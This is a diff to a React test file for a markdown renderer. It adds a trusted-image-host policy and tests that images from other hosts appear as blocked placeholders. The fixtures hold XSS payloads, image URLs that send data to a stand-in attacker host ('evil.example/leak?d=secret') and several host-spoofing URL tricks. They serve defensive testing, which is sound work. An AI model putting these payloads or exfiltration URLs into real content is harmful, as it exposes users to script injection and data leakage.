@@ -2,6 +2,8 @@ import { describe, expect, it, vi } from 'vitest';
 import { fireEvent, render, screen, waitFor } from '@testing-library/react';
 import { BLOCKS_PER_GROUP, MarkdownView } from './MarkdownView';
 import { renderMarkdown, renderMarkdownPlain, splitMarkdownBlocks, splitMarkdownGroups } from './renderer';
+import { isTrustedImage } from './imagePolicy';
+import { DEFAULT_IMAGE_HOST } from '../../services/settings';
 
 describe('renderMarkdown', () => {
   it.each([
@@ -20,12 +22,40 @@ describe('renderMarkdown', () => {
     ['raw html', '<img src=x onerror=alert(1)><script>alert(1)</script>'],
     ['javascript link', '[click](javascript:alert(1))'],
     ['html inside a task', '- [ ] <b onclick=x>b</b>'],
+    ['an image from another host', '![x](https://evil.example/leak?d=secret) ![y](/local.png)'],
   ])('never emits live markup for %s', (_name, source) => {
     const doc = new DOMParser().parseFromString(renderMarkdown(source), 'text/html');
     const elements = [...doc.body.querySelectorAll('*')];
     expect(elements.filter((e) => ['SCRIPT', 'IMG', 'B'].includes(e.tagName))).toEqual([]);
     const attrs = elements.flatMap((e) => [...e.attributes].map((a) => `${a.name}=${a.value}`));
     expect(attrs.filter((a) => a.startsWith('on') || a.includes('javascript:'))).toEqual([]);
+  });
+});
+
+describe('images in replies', () => {
+  it.each([
+    [`${DEFAULT_IMAGE_HOST}/a/b.png?sig=1`, true],
+    [`${DEFAULT_IMAGE_HOST.toUpperCase().replace('HTTPS', 'https')}/a.png`, true],
+    [`${DEFAULT_IMAGE_HOST}:443/a.png`, true],
+    ['data:image/png;base64,iVBOR', true],
+    [`${DEFAULT_IMAGE_HOST}.evil.example/a.png`, false],
+    [`${DEFAULT_IMAGE_HOST.replace('https://', 'https://user@')}@evil.example/a.png`, false],
+    [DEFAULT_IMAGE_HOST.replace('https:', 'http:') + '/a.png', false],
+    [`${DEFAULT_IMAGE_HOST}:8443/a.png`, false],
+    ['https://evil.example/a.png', false],
+    ['//evil.example/a.png', false],
+    ['a.png', false],
+  ])('%s loads by itself: %s', (src, trusted) => {
+    expect(isTrustedImage(src)).toBe(trusted);
+  });
+
+  it('draws an image of another host as a placeholder naming the host, with a button', () => {
+    const doc = new DOMParser().parseFromString(renderMarkdown('See ![chart](https://evil.example/c.png?leak=1 "T")'), 'text/html');
+    expect(doc.querySelector('img')).toBeNull();
+    const placeholder = doc.querySelector('.md-image-blocked')!;
+    expect(placeholder.textContent).toBe('Image from evil.exampleLoad image');
+    expect(placeholder.getAttribute('data-src')).toBe('https://evil.example/c.png?leak=1');
+    expect(placeholder.querySelector('button')?.textContent).toBe('Load image');
   });
 });
 
